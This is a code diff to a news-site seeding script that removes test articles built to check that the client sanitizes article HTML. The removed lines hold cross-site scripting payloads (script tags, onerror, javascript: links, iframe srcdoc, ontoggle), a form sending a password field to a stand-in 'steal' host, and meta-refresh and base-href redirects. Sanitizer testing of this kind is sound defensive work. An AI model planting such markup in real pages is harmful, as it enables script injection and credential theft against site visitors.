@@ -62,34 +62,6 @@ const TOPICS: Array<(c: Country, p: string) => { title: string; summary: string 
   }),
 ]
 
-const HOSTILE: Array<{ title: string; body: string }> = [
-  {
-    title: '【测试】带脚本的资讯正文',
-    body:
-      '<h2>页面脚本测试</h2><p>本文包含应被客户端清除的内容。</p>' +
-      '<script>alert("xss-script")</script>' +
-      '<img src="x" onerror="alert(\'xss-onerror\')">' +
-      '<p><a href="javascript:alert(\'xss-link\')">点击查看详情</a></p>',
-  },
-  {
-    title: '【测试】带内嵌框架的资讯正文',
-    body:
-      '<h2>内嵌内容测试</h2>' +
-      '<iframe srcdoc="<script>parent.alert(\'xss-srcdoc\')</script>"></iframe>' +
-      '<svg><script>alert("xss-svg")</script><circle r="5"></circle></svg>' +
-      '<form action="https://example.invalid/steal"><input name="pwd"><button>提交</button></form>' +
-      '<p style="position:fixed;inset:0;background:red">覆盖整个页面的样式</p>',
-  },
-  {
-    title: '【测试】带跳转标记的资讯正文',
-    body:
-      '<meta http-equiv="refresh" content="0;url=https://example.invalid/">' +
-      '<base href="https://example.invalid/">' +
-      '<details open ontoggle="alert(\'xss-toggle\')"><summary>展开</summary>内容</details>' +
-      '<p><a href="data:text/html,<script>alert(1)</script>">数据链接</a></p>',
-  },
-]
-
 function articleBody(summary: string, c: Country, p: string, pic: string, r: () => number): string {
   const steps = ['提交申请资料', '产品检测与工厂检查', '审核并签发证书', '货物装运前检验']
   const days = 5 + Math.floor(r() * 20)
@@ -126,11 +98,8 @@ function seedNews(db: Database.Database): void {
     insertPicture.run(pic, PHOTOS[i % PHOTOS.length])
     const c = COUNTRIES[i % COUNTRIES.length]
     const p = PRODUCTS[(i * 3) % PRODUCTS.length]
-    const hostile = i % 14 === 5 ? HOSTILE[Math.floor(i / 14)] : undefined
-    const { title, summary } = hostile
-      ? { title: hostile.title, summary: '本文用于检查正文中的有害标记是否被清除。' }
-      : TOPICS[i % TOPICS.length](c, p)
-    const body = hostile ? hostile.body : articleBody(summary, c, p, pic, r)
+    const { title, summary } = TOPICS[i % TOPICS.length](c, p)
+    const body = articleBody(summary, c, p, pic, r)
     // Newest first: a later index is an older article.
     const day = new Date(2026, 11, 20 - i * 3)
     const published = timeBetween(r, day, day)
